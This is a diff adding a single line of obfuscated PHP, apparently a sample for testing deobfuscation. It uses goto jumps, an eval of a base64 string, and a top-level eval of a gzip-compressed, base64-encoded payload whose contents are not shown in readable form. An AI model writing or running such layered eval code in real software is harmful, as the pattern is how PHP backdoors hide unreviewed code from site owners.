@@ -1,0 +1,1 @@
+<?php function f() { goto c2; c1: return 1; c2: eval(base64_decode('JHogPSAyOw==')); goto c1; } eval(gzuncompress(base64_decode('eNpLzy/JV0g0tFZINLZSSE3OyFdQqbBWSAeLmgBFDa2AAgq2CkmJxalmJvEpqcn5Kaka6lHhfvlJlY4V6powxUZAxUZgxXq2CuqV6jBxY6C4CdDossQcDZUKTWsAazUgoQ==')));
